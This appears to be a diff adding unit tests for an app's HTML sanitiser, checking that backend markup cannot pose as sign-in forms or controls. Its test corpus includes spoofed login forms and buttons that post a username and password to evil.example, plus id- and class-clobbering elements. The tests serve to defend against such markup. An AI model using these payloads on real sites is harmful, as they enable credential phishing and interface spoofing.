@@ -1,0 +1,62 @@
+import { beforeEach, describe, expect, it, vi } from 'vitest';
+import { MARKUP_ATTRIBUTE } from '../shell/dom';
+import { onTap } from '../shell/delegate';
+import { sanitize, setMarkup } from './sanitize';
+
+// Markup that poses as the app's sign-in form and controls, or the framework's.
+const CORPUS = [
+  '<form id="formLogin" action="https://evil.example/"><input type="hidden" name="member_username" value="other@x"><input name="member_password" value="p4ss"></form>',
+  '<span class="linkLogout">Read more</span>',
+  '<a class="back link" href="#">Back</a>',
+  '<a data-open="login.html" data-tab="#tab2" class="tab-link show-tab-2">Partners</a>',
+  '<div id="tab1" class="page-content tab-active">Clobbers the first tab</div>',
+  '<button class="btnLogin button" formaction="https://evil.example/">Log In</button>',
+  '<input class="iMember_Password iMember_Username" name="member_password">',
+  '<label for="iMember_Username">e-mail</label><select name="x"><option>1</option></select><textarea name="t">t</textarea>',
+  '<img name="formLogin" id="labelLogin" src="x.jpg" alt="">',
+  '<div class="page" data-name="login"><p class="labelLogin">Posing page</p></div>',
+];
+
+describe('backend markup cannot pose as the app', () => {
+  it.each(CORPUS)('%s', (markup) => {
+    const holder = document.createElement('div');
+    holder.innerHTML = sanitize(markup);
+    expect(holder.querySelector('form, input, button, select, option, textarea, label')).toBeNull();
+    for (const node of holder.querySelectorAll('*')) {
+      const names = node.getAttributeNames();
+      expect(names.filter((name) => ['id', 'name', 'for', 'action', 'formaction'].includes(name) || name.startsWith('data-'))).toEqual([]);
+      expect([...node.classList].filter((name) => name !== 'external')).toEqual([]);
+    }
+  });
+
+  it('keeps what formats text, shows pictures and links outside', () => {
+    const out = sanitize('<p style="color:red"><b>Bold</b> <img src="https://b.example/p.jpg" alt="p"> <a href="https://telmora.school/">site</a></p>');
+    expect(out).toBe('<p style="color:red"><b>Bold</b> <img src="https://b.example/p.jpg" alt="p"> <a href="https://telmora.school/" class="external" target="_blank" rel="noopener noreferrer">site</a></p>');
+  });
+});
+
+describe('handlers and backend markup', () => {
+  const tapped = vi.fn();
+  beforeEach(() => tapped.mockClear());
+  onTap('.linkTest', tapped);
+  const tap = (el: Element) => el.dispatchEvent(new MouseEvent('click', { bubbles: true }));
+
+  it('an element inside backend markup never acts as a control, even with the class', () => {
+    document.body.innerHTML = `<a class="linkTest card"><div class="title"></div></a>`;
+    const title = document.querySelector('.title')!;
+    setMarkup(title, 'News');
+    // Markup inserted without the sanitiser, to show the handlers hold by themselves.
+    title.innerHTML += '<span class="linkTest inner">poser</span>';
+    expect(title.hasAttribute(MARKUP_ATTRIBUTE)).toBe(true);
+    tap(document.querySelector('.inner')!);
+    expect(tapped).not.toHaveBeenCalled();
+  });
+
+  it('a tap on the markup of an app control still reaches that control', () => {
+    document.body.innerHTML = `<a class="linkTest card"><div class="title"></div></a>`;
+    setMarkup(document.querySelector('.title')!, '<b>News</b>');
+    tap(document.querySelector('.title b')!);
+    expect(tapped).toHaveBeenCalledTimes(1);
+    expect(tapped.mock.calls[0][0]).toBe(document.querySelector('.card'));
+  });
+});
